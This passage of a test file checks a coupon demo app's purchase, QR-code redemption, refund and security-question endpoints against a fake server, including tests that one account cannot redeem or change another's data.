    expect(await post(fake, '/index/coupon_yue/coupon_pay_yue', B, { order_id: placed.data, pay_pwd: SECRET })).toEqual({ code: 200, msg: '支付成功' })
    const order = ((await post(fake, '/index/coupon/getMyCouponOrderList', B, { type: 2 })).data as Record<string, unknown>[]).find((r) => r.order_id === placed.data)!
    // The text inside the picture the code page shows, as a scan of it reads it.
    const drawn = vi.spyOn(QRCode, 'toString')
    const code = await post(fake, '/index/qr_code_ok/createOneCouponQrCode', B, { order_id: order.id })
    const text = String(drawn.mock.calls.at(-1)![0])
    drawn.mockRestore()
    return { order, text, create_time: code.create_time }
  }
  const heldBy = async (fake: FakeServer, token: string, scanned: Answer) =>
    post(fake, '/index/coupon/QrRerifyCouponHandle', token, { user_id: scanned.user_id, author_id: scanned.author_id })
  const redeem = (fake: FakeServer, token: string, row: Record<string, unknown>, nums: number) =>
    post(fake, '/index/coupon/recoverCouponHandle', token, { coupon_id: row.coupon_id, coupon_order_id: row.order_id, recover_list_id: row.recover_list_id, type_more: row.type_more, nums, spots_id: 0, nums_all: 2 })

  it('the scan finds the buyer for demo3 only, who redeems it in two goes; both sides then show it used', async () => {
    const fake = new FakeServer(demoTable())
    const { order, text, create_time } = await bought(fake)
    expect(await balance(fake, B)).toBe('910.00')

    const scanned = await post(fake, '/index/login/qr_login', M, { result: text })
    expect(scanned).toMatchObject({ code: 5000, user_id: 10002, author_id: 10003, coupon_order_id: order.id })
    // Another account scanning the same code sees none of it and cannot redeem it.
    expect(await heldBy(fake, A, scanned)).toMatchObject({ code: 201, nums_all: 0, data: [] })
    // The order is from demo3's shop; what demo2 holds of the sample merchants is not demo3's to check.
    expect(order).toMatchObject({ author_id: 20003, author_nick_name: '城南票务', my_id: 10002 })
    const list = await heldBy(fake, M, scanned)
    expect(list).toMatchObject({ code: 200, nums_all: 2 })
    const [row] = list.data as Record<string, unknown>[]
    expect(row).toMatchObject({ order_id: order.id, coupon_title: '50元代金券 全场通用', author_nick_name: '林小溪', nums_surplus: 2, type_more: 0 })
    expect(await redeem(fake, A, row, 1)).toMatchObject({ code: 201 })
    expect(await redeem(fake, M, row, 3)).toMatchObject({ code: 201, msg: '核销张数不能大于买家持有的2张' })

    const first = await redeem(fake, M, row, 1)
    expect(first).toMatchObject({ code: 200, coupon_surplus_nums: 1 })
    // The result reads what the buyer holds of demo3 now, as the scan did (not the sample merchant's buyer).
    const result = (r: Answer) => post(fake, '/index/coupon/recoverCouponOkInfo', M, { last_str_ok: r.last_str_ok })
    expect(await result(first)).toMatchObject({ code: 200, nums_all: 1, recover_nums: 1, uid: 10002, coupon_surplus_nums: 1, data: [{ order_id: order.id, nums_surplus: 1 }] })
    expect(await post(fake, '/index/coupon/selectCouponRecoverStatus', B, { create_time })).toMatchObject({ code: 200, data: 1 })
    const last = await redeem(fake, M, row, 1)
    expect(last).toMatchObject({ code: 200, coupon_surplus_nums: 0 })
    expect(await result(last)).toMatchObject({ nums_all: 0, coupon_surplus_nums: 0, data: [] })
    expect(await heldBy(fake, M, scanned)).toMatchObject({ code: 201, nums_all: 0, data: [] })
    expect(await redeem(fake, M, row, 1)).toMatchObject({ code: 201 })

    // The buyer: nothing of it left unused, two used tickets of it in "已使用".
    const list2 = async (type: number) => ((await post(fake, '/index/coupon/getMyCouponOrderList', B, { type })).data as Record<string, unknown>[]).filter((r) => r.order_id === order.order_id)
    expect(await list2(2)).toEqual([])
    expect((await list2(3)).map((r) => [r.nums, r.recover_nums])).toEqual([[1, '已核验1张'], [1, '已核验1张']])
    // The merchant: its lookup records and the product's redemptions name the buyer; demo's records do not.
    const records = async (token: string) => ((await post(fake, '/index/coupon/selectRecoverCouponList', token, { type: 1, share_username: 'zelvi01', page: 1 })).data as Record<string, unknown>[] | undefined) ?? []
    expect((await records(M)).map((r) => [r.coupon_title, r.nums])).toEqual([['50元代金券 全场通用', '1'], ['50元代金券 全场通用', '1']])
    expect(await records(A)).toEqual([])
    const uses = (await post(fake, '/index/coupon/getCouponRecoverList', M, { coupon_id: 301, page: 1 })).data as Record<string, unknown>[]
    expect(uses.slice(0, 2).map((u) => u.nick_name)).toEqual(['林小溪', '林小溪'])
  })

  it('a ticket refunded by its buyer pays the balance back, per ticket and once', async () => {
    const fake = new FakeServer(demoTable())
    const { order } = await bought(fake)
    const refund = () => post(fake, '/index/coupon/userRefundOrderNumsHandle', B, { order_id: order.id, nums: 1 })
    expect(await refund()).toMatchObject({ code: 200 })
    expect(await balance(fake, B)).toBe('955.00')
    expect(await refund()).toMatchObject({ code: 200 })
    expect(await refund()).toMatchObject({ code: 201 })
    expect(await balance(fake, B)).toBe('1000.00')
    const bills = (await post(fake, '/index/user/profit_order_test', B)).data as { month_data: { add_money: string }[] }[]
    expect(bills[0].month_data.map((b) => b.add_money).sort()).toEqual(['+45.00', '+45.00', '-90.00'])
  })

  it('keeps the sample codes: any other order code text shows the sample buyer to whoever scans it', async () => {
    const fake = new FakeServer(demoTable())
    await bought(fake)
    const scanned = await post(fake, '/index/login/qr_login', A, { result: 'zelvi-coupon:first' })
    expect(scanned).toMatchObject({ code: 5000, user_id: 10001, author_id: 20011, coupon_order_id: 68004 })
    const list = await heldBy(fake, A, scanned)
    expect(list).toMatchObject({ code: 200, nums_all: 5 })
    expect(await redeem(fake, A, (list.data as Record<string, unknown>[])[0], 3)).toMatchObject({ code: 200, coupon_surplus_nums: 0 })
  })
})

describe('security questions of the demo accounts', () => {
  it('are each account\'s own: set by demo2, they neither show for demo nor let demo answer or change them', async () => {
    const fake = new FakeServer(demoTable())
    const A = 'demo-token-10001'
    const B = 'demo-token-10002'
    const form = (answer: string) => ({ problem_one_id: 2, problem_two_id: 3, problem_three_id: 1, problem_one_answer: answer, problem_two_answer: 'b', problem_three_answer: 'c', problem_four_problem: '', problem_four_answer: '', problem_four_answer_tips: '' })
    const answers = { problem_one_answer: 'x', problem_two_answer: 'b', problem_three_answer: 'c', problem_four_answer: '' }
    expect(await post(fake, '/index/user/setUserPwdProblemHandle', B, form('x'))).toMatchObject({ code: 200 })
    expect(await post(fake, '/index/user/getUserPwdProblemStatus', B)).toMatchObject({ code: 200, user_id: 10002, user_name: 'demo2' })
    expect(await post(fake, '/index/user/getUserPwdProblemStatus', A)).toMatchObject({ code: 201 })
    expect(await post(fake, '/index/user/getAccountPwdBefore', A)).toEqual({ code: 200, data: { pwd_info: {} } })
    expect(await post(fake, '/index/user/getAccountPwdBefore', B)).toMatchObject({ data: { pwd_info: { problem_one_id: '您配偶的生日是？' } } })
    expect(await post(fake, '/index/user/validateUserPwdQuestion', A, answers)).toMatchObject({ code: 201 })
    expect(await post(fake, '/index/user/validateUserPwdQuestion', B, answers)).toEqual({ code: 200, data: 10002 })
    // A change names the account it was answered for: demo cannot rewrite demo2's with demo2's id.
    expect(await post(fake, '/index/user/setUpUserPwdProblemHandle', A, { ...form('y'), user_id: 10002 })).toMatchObject({ code: 201, msg: '账号不匹配' })
    expect(await post(fake, '/index/user/get_pay_passwordPwd', B, answers)).toEqual({ code: 200, data: 10002, user_name: 'demo2' })
    // demo sets its own, which leaves demo2's as they were.
    expect(await post(fake, '/index/user/setUserPwdProblemHandle', A, form('y'))).toMatchObject({ code: 200 })
    expect(await post(fake, '/index/user/validateUserPwdQuestion', B, answers)).toMatchObject({ code: 200 })
    expect(await post(fake, '/index/user/validateUserPwdQuestion', A, { ...answers, problem_one_answer: 'y' })).toEqual({ code: 200, data: 10001 })
  })
})
